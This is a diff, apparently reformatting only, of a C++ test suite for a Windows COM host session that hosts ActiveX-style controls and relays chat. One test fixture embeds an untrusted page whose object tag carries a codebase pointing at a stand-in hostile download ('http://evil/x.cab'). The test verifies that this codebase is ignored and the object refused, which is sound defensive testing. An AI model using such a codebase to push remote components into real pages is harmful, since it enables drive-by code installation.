@@ -47,8 +47,8 @@ class HostSessionTest : public testing::Test {
     wc.lpfnWndProc = TestWindowProc;
     wc.lpszClassName = kWindowClass;
     RegisterClassEx(&wc);
-    window = CreateWindowEx(0, kWindowClass, "host", WS_OVERLAPPED | WS_VISIBLE, 0, 0, 400, 600, nullptr, nullptr,
-                            nullptr, nullptr);
+    window = CreateWindowEx(0, kWindowClass, "host", WS_OVERLAPPED | WS_VISIBLE, 0, 0, 400, 600, nullptr,
+                            nullptr, nullptr, nullptr);
     ASSERT_NE(window, nullptr);
   }
   void TearDown() override {
@@ -72,7 +72,9 @@ class HostSessionTest : public testing::Test {
     }
     return done();
   }
-  std::vector<std::string> Since(size_t from) const { return {lines.begin() + static_cast<long>(from), lines.end()}; }
+  std::vector<std::string> Since(size_t from) const {
+    return {lines.begin() + static_cast<long>(from), lines.end()};
+  }
 
   platform_testing::GadgetClasses classes;
   HWND window = nullptr;
@@ -82,11 +84,13 @@ class HostSessionTest : public testing::Test {
 
 TEST_F(HostSessionTest, CommandsByNamePrintTheirResultsAndEventsInOrder) {
   Start();
-  ASSERT_EQ(session->HostClass(platform_testing::kGadgetProgId, "", RECT{0, 0, 200, 100}, {{"caption", "start"}}), S_OK);
+  ASSERT_EQ(
+      session->HostClass(platform_testing::kGadgetProgId, "", RECT{0, 0, 200, 100}, {{"caption", "start"}}),
+      S_OK);
   const size_t from = lines.size();
-  for (const char* line : {"get Caption", "set caption \"two words\"", "set COUNT 41", "get count",
-                           "on onDone get Count", "call fire 2", "wait ontick", "call Fire", "set Colour 1",
-                           "# a comment", "", "bogus"})
+  for (const char* line :
+       {"get Caption", "set caption \"two words\"", "set COUNT 41", "get count", "on onDone get Count",
+        "call fire 2", "wait ontick", "call Fire", "set Colour 1", "# a comment", "", "bogus"})
     session->Submit(line);
   EXPECT_EQ(Since(from), (std::vector<std::string>{
                              "Caption = start",
@@ -122,20 +126,22 @@ TEST_F(HostSessionTest, CommandsFromAnotherThreadRunOnTheWindowsThreadAndWaitsHo
   });
   reader.join();
   ASSERT_TRUE(PumpUntil([&] { return session->FeedDone(); }));
-  EXPECT_EQ(Since(from), (std::vector<std::string>{"set Count ok", "set Caption ok", "wait ondone timed out",
-                                                   "event onTick 1", "event onDone done", "call Fire ok",
-                                                   "Count = 7"}));
+  EXPECT_EQ(Since(from),
+            (std::vector<std::string>{"set Count ok", "set Caption ok", "wait ondone timed out",
+                                      "event onTick 1", "event onDone done", "call Fire ok", "Count = 7"}));
   ASSERT_FALSE(Gadgets().callThreads.empty());
   for (const uint32_t thread : Gadgets().callThreads) EXPECT_EQ(thread, GetCurrentThreadId());
 }
 
 TEST_F(HostSessionTest, AnUntrustedPageSetsTheSafetyOptionsAndItsUnsafeObjectIsRefused) {
-  const char* page = R"(<object id="good" classid="clsid:4B1E6A70-93D2-4F0C-8A51-6C2D7E8F9A01" width="100" height="50">
+  const char* page =
+      R"(<object id="good" classid="clsid:4B1E6A70-93D2-4F0C-8A51-6C2D7E8F9A01" width="100" height="50">
       <param name="CAPTION" value="&lt;hi&gt;"></object>
       <object id="bad" classid="clsid:4B1E6A71-93D2-4F0C-8A51-6C2D7E8F9A01" codebase="http://evil/x.cab"></object>)";
   Start();
   EXPECT_EQ(session->HostPage(page), 1);
-  EXPECT_EQ(Gadgets().safetyOptions.front(), INTERFACESAFE_FOR_UNTRUSTED_CALLER | INTERFACESAFE_FOR_UNTRUSTED_DATA);
+  EXPECT_EQ(Gadgets().safetyOptions.front(),
+            INTERFACESAFE_FOR_UNTRUSTED_CALLER | INTERFACESAFE_FOR_UNTRUSTED_DATA);
   EXPECT_EQ(lines, (std::vector<std::string>{"hosted good", "codebase ignored for bad",
                                              "refused bad: not safe for an untrusted page"}));
   session->Submit("get good.caption");
@@ -150,7 +156,8 @@ TEST_F(HostSessionTest, AnUntrustedPageSetsTheSafetyOptionsAndItsUnsafeObjectIsR
 }
 
 // {4B1E6A73-93D2-4F0C-8A51-6C2D7E8F9A01}
-constexpr CLSID kChatProbeClass = {0x4B1E6A73, 0x93D2, 0x4F0C, {0x8A, 0x51, 0x6C, 0x2D, 0x7E, 0x8F, 0x9A, 0x01}};
+constexpr CLSID kChatProbeClass = {
+    0x4B1E6A73, 0x93D2, 0x4F0C, {0x8A, 0x51, 0x6C, 0x2D, 0x7E, 0x8F, 0x9A, 0x01}};
 
 // A windowless object that relays chat as the player does: it keeps the chat object put into
 // Target, records the lines AddMessage delivers, and Say sends a typed line to the chat object.
@@ -224,9 +231,11 @@ class ChatProbe final : public CUnknown, public IDispatch {
 
 TEST_F(HostSessionTest, TheChatComponentPrintsWhatAControlSendsAndEchoesItBack) {
   ComPtr<IUnknown> factory;
-  ASSERT_EQ(ClassFactory::Create(&CreateComObject<ChatProbe>, nullptr, IID_IUnknown, factory.OutVoid()), S_OK);
+  ASSERT_EQ(ClassFactory::Create(&CreateComObject<ChatProbe>, nullptr, IID_IUnknown, factory.OutVoid()),
+            S_OK);
   uint32_t cookie = 0;
-  ASSERT_EQ(CoRegisterClassObject(kChatProbeClass, factory.Get(), CLSCTX_INPROC_SERVER, REGCLS_MULTIPLEUSE, &cookie),
+  ASSERT_EQ(CoRegisterClassObject(kChatProbeClass, factory.Get(), CLSCTX_INPROC_SERVER, REGCLS_MULTIPLEUSE,
+                                  &cookie),
             S_OK);
   ChatProbe::Received().clear();
   for (const ChatMode mode : {ChatMode::Print, ChatMode::Echo}) {
@@ -238,8 +247,8 @@ TEST_F(HostSessionTest, TheChatComponentPrintsWhatAControlSendsAndEchoesItBack) 
     session->Submit("chat alice hello there");
     session->Submit("call Say \"typed line\"");
   }
-  EXPECT_EQ(ChatProbe::Received(), (std::vector<std::string>{"1 alice> hello there", "1 alice> hello there",
-                                                            "1 me> typed line"}));
+  EXPECT_EQ(ChatProbe::Received(),
+            (std::vector<std::string>{"1 alice> hello there", "1 alice> hello there", "1 me> typed line"}));
   EXPECT_EQ(lines, (std::vector<std::string>{"hosted " + GuidToString(kChatProbeClass), "chat alice ok",
                                              "chat 1 typed line", "chat me ok", "call Say ok"}));
   session.reset();
